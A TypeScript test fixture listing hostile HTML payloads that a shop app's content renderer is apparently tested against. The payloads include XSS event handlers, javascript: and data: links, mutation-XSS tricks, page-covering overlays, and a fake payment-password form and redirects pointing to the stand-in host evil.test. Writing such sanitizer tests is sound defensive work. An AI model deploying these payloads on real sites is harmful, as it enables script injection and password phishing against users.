// Hostile subject bodies a shop server could send. Each one, if it got through, would run script
// (setting window.__pwned or opening a dialog), leave the app, or cover or hide the page.

export interface Payload {
  name: string
  html: string
  /** a text the payload shows that a member could tap */
  tap?: string
}

const RUN = 'window.__pwned=1;alert(1)'

export const PAYLOADS: Payload[] = [
  { name: 'img onerror', html: `<p>图</p><img src="x" onerror="${RUN}">` },
  { name: 'svg onload', html: `<svg onload="${RUN}"><circle r="40"></circle></svg><p>文</p>` },
  { name: 'script inside svg', html: `<svg><script>${RUN}</script></svg><p>文</p>` },
  { name: 'javascript: link', html: `<p><a href="javascript:${RUN}">点我领券</a></p>`, tap: '点我领券' },
  {
    name: 'spaced javascript: link',
    html: `<p><a href=" jav&#x09;ascript:${RUN}">点这里</a></p>`,
    tap: '点这里',
  },
  {
    name: 'data: link',
    html: `<p><a href="data:text/html,<script>${RUN}</script>">打开</a></p>`,
    tap: '打开',
  },
  {
    name: 'iframe srcdoc',
    html: `<iframe srcdoc="<script>parent.__pwned=1;parent.alert(1)</script>"></iframe><p>文</p>`,
  },
  {
    name: 'style element hiding the app',
    html: '<p>文</p><style>.lx-frame,.lx-titlebar{display:none!important}body{background:red}</style>',
  },
  {
    name: 'style attribute covering the page',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:#000;color:#fff">请先关注公众号</div>',
  },
  {
    name: 'class of the widget kit covering the page',
    html: '<div class="van-overlay" style="z-index:99999"></div><div class="van-popup van-popup--center">全屏</div>',
  },
  { name: 'id clobbering the app root', html: '<div id="app"><p>文</p></div><img name="getElementById">' },
  {
    name: 'form with fields',
    html: '<form action="https://evil.test/"><input name="pw" placeholder="请输入支付密码"><button>确认</button></form>',
    tap: '确认',
  },
  { name: 'details ontoggle', html: `<details open ontoggle="${RUN}"><summary>展开</summary>内容</details>` },
  { name: 'mathml mXSS', html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">` },
  { name: 'noscript mXSS', html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>` },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>文</p>' },
  { name: 'base href', html: '<base href="https://evil.test/"><p>文</p>' },
  {
    name: 'object and embed',
    html: `<object data="javascript:${RUN}"></object><embed src="javascript:${RUN}">`,
  },
  {
    name: 'video poster onerror',
    html: `<video poster="x" onerror="${RUN}"><source onerror="${RUN}"></video>`,
  },
]

/** One subject holding every payload, as a list would receive it. */
export const payloadSubject = {
  id: 990001,
  category: 2,
  title: '燕窝真假鉴别（内含特殊内容）',
  summary: '',
  picture: '',
  createTime: '2024-06-01 10:00',
  content: PAYLOADS.map((p) => p.html).join('\n'),
}
